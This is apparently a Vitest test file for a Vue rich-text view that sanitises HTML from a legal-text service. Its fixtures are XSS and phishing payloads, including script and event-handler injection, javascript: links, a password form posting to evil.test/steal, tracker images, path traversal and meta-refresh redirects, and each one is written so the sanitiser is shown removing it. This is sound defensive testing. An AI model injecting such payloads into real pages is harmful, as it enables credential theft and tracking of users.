// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import type { WindowLike } from 'dompurify'
import { screenContextKey } from '../app/useScreen'
import { createServices } from '../app/services'
import { createFakePlatform } from '../test-support/fake'
import RichTextView from './RichTextView'
import { outsideAddress, richTextHtml, sanitizeHtml, unescapeRichText } from './richText'

describe('unescaping a full text', () => {
  it.each([
    [
      'a paragraph around two letters joined by "&amp;" and "nbsp;"',
      '&lt;p&gt;a&amp;nbsp;b&lt;/p&gt;',
      '<p>ab</p>',
    ],
    ['"nbsp;" in capital letters', 'a&amp;NBSP;b', 'ab'],
    ['"nbsp;" in mixed case', 'a&amp;NbSp;b', 'ab'],
    ['a lone "&" before "nbsp;"', 'a&nbsp;b', 'a&b'],
    ['an "&amp;" between two words', 'Tom&amp;Jerry', 'TomJerry'],
    ['an "&amp;" before "lt;"', '&amp;lt;b&amp;gt;', 'lt;bgt;'],
    ['quotes and apostrophes', '&lt;a title=&quot;x&quot;&gt;it&#39;s&lt;/a&gt;', '<a title="x">it\'s</a>'],
    ['an "&amp;" before "#39;"', 'a&amp;#39;b', 'a#39;b'],
    ['steps 1 to 3 match their letters exactly', '&LT;&Gt;&QUOT;', '&LT;&Gt;&QUOT;'],
    ['every occurrence', '&lt;&lt;&gt;&gt;', '<<>>'],
    ['plain text', '第一条 为了加强管理', '第一条 为了加强管理'],
  ])('%s', (_case, text, html) => {
    expect(unescapeRichText(text)).toBe(html)
  })

  it.each([null, undefined])('gives the empty text for a %s full text', (text) => {
    expect(unescapeRichText(text)).toBe('')
  })
})

const SERVICEHOST = 'http://service.test/valtorinmesk'
const STORE = SERVICEHOST + '/a/mobile/IoReadImage/'
const rules = { imagePrefix: STORE, baseUrl: 'http://app.test/pages/law/detail?DOID=7' }
const PIXEL = 'data:image/png;base64,iVBORw0KGgo='

describe('sanitising what the rich-text view shows', () => {
  it.each([
    ['a script', '<p>正文<script>window.hacked = true</script></p>', '<p>正文</p>'],
    ['an event handler', '<p onclick="window.hacked = true">正文</p>', '<p>正文</p>'],
    [
      'javascript: links',
      '<a href="javascript:alert(1)">一</a><a href="JaVaScRiPt:alert(1)">二</a>',
      '<a>一</a><a>二</a>',
    ],
    [
      'a link that picks its own window',
      '<a href="https://law.test/a" target="_top">见</a>',
      '<a href="https://law.test/a">见</a>',
    ],
    [
      'a form with a password box sent elsewhere',
      '<form action="https://evil.test/steal" method="post"><p>请重新输入密码</p><input type="password" name="pw"><button>确定</button></form>',
      '<p>请重新输入密码</p>确定',
    ],
    [
      'other controls',
      '<select><option>一</option></select><textarea>二</textarea><label>三</label>',
      '一二三',
    ],
    ['a remote picture', '<p>图<img src="https://tracker.test/pixel.gif?reader=1"></p>', '<p>图</p>'],
    ['a picture from another host without scheme', '<img src="//tracker.test/p.gif">', ''],
    ['a path out of the image store', `<img src="${STORE}../../../tracker">`, ''],
    [
      'a picture of another size from elsewhere',
      `<img src="${STORE}a" srcset="https://tracker.test/x 2x">`,
      `<img src="${STORE}a">`,
    ],
    [
      'a layer over the whole screen',
      '<div style="position:fixed;inset:0;z-index:9999;background:url(https://tracker.test/x)">点此继续</div>',
      '<div>点此继续</div>',
    ],
    [
      'layout mixed into text styles',
      '<p style="text-align: center; position: absolute; color: red; margin-left: -500px; font-weight: bold; font-size: 16px">标题</p>',
      '<p style="text-align: center; color: red; font-weight: bold; font-size: 16px;">标题</p>',
    ],
    ['the app’s own class and id', '<p class="ion-page" id="app">文</p>', '<p>文</p>'],
    [
      'frames, objects and page settings',
      '<iframe src="https://evil.test"></iframe><object data="x"></object><embed src="x"><base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test"><link rel="stylesheet" href="https://evil.test/a.css">',
      '',
    ],
    ['a style element', '<style>body { display: none }</style><p>文</p>', '<p>文</p>'],
    ['script inside svg', '<svg><script>alert(1)</script></svg>', ''],
  ])('takes out %s', (_case, html, expected) => {
    expect(sanitizeHtml(html, rules)).toBe(expected)
  })

  it.each([
    [
      'paragraphs in bold as the service’s texts have them',
      '<p><strong>内容提要</strong></p><p>第一条 为了加强管理</p>',
    ],
    [
      'an indented paragraph with a link',
      '<p style="text-indent: 2em;">第一条<br><a href="https://example.org/a">见</a></p>',
    ],
    [
      'pictures from the image store and in the text',
      `<p><img src="${STORE}abc" alt="图一"><img src="${PIXEL}"></p>`,
    ],
    ['old-style font and centring', '<center><font color="#ff0000" size="4">注意</font></center>'],
    ['a table', '<table><tbody><tr><td colspan="2">一</td></tr></tbody></table>'],
  ])('keeps %s as they are', (_case, html) => {
    expect(sanitizeHtml(html, rules)).toBe(html)
  })

  it('sanitises what the unescaping produces: escaped markup cannot slip through', () => {
    const escaped =
      '&lt;img src=&quot;x&quot; onerror=&quot;alert(1)&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;'
    expect(richTextHtml(escaped, { ...rules, imagePrefix: 'http://app.test/pages/law/' })).toBe(
      '<img src="x">',
    )
  })

  it('lets nothing through when there is no document to check the text in', () => {
    const noDocument = {} as unknown as WindowLike
    expect(sanitizeHtml('<p>text</p><script>alert(1)</script>', rules, noDocument)).toBe('')
  })
})

describe('a tapped link', () => {
  it.each([
    ['https://law.test/a?b=1', 'https://law.test/a?b=1'],
    [' http://law.test/ ', 'http://law.test/'],
    ['/pages/user/index', undefined],
    ['http://app.test/pages/index/index', undefined],
    ['detail?DOID=8', undefined],
    ['mailto:a@b.test', undefined],
    [null, undefined],
  ])('%s leads to %s', (href, expected) => {
    expect(outsideAddress(href, rules.baseUrl)).toBe(expected)
  })

  function mountView(nodes: string) {
    const platform = createFakePlatform()
    const services = createServices(platform, { servicehost: SERVICEHOST })
    const view = mount(RichTextView, {
      props: { nodes },
      global: { provide: { [screenContextKey as symbol]: { platform, services } } },
      attachTo: document.body,
    })
    return { view, platform }
  }

  it('opens a web page outside the app in the system browser and never in the app’s page', async () => {
    const { view, platform } = mountView(
      '<p><a href="https://law.test/a"><strong>外部</strong></a> <a href="/pages/user/index">内部</a></p>',
    )
    const before = location.href
    for (const link of view.findAll('a')) {
      const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
      ;(link.element.firstChild as Element).dispatchEvent(tap)
      expect(tap.defaultPrevented).toBe(true)
    }
    expect(location.href).toBe(before)
    expect(platform.events.filter((event) => event.type === 'openURL')).toEqual([
      { type: 'openURL', url: 'https://law.test/a' },
    ])
    view.unmount()
  })

  it('puts only the sanitised markup into the page', async () => {
    const { view } = mountView('<p>正文<script>window.hacked = true</script></p><input>')
    expect(view.html()).toBe('<div class="rich-text-view">\n  <p>正文</p>\n</div>')
    await view.setProps({ nodes: '<p onclick="alert(1)">第二条</p>' })
    expect(view.html()).toContain('<p>第二条</p>')
    view.unmount()
  })
})
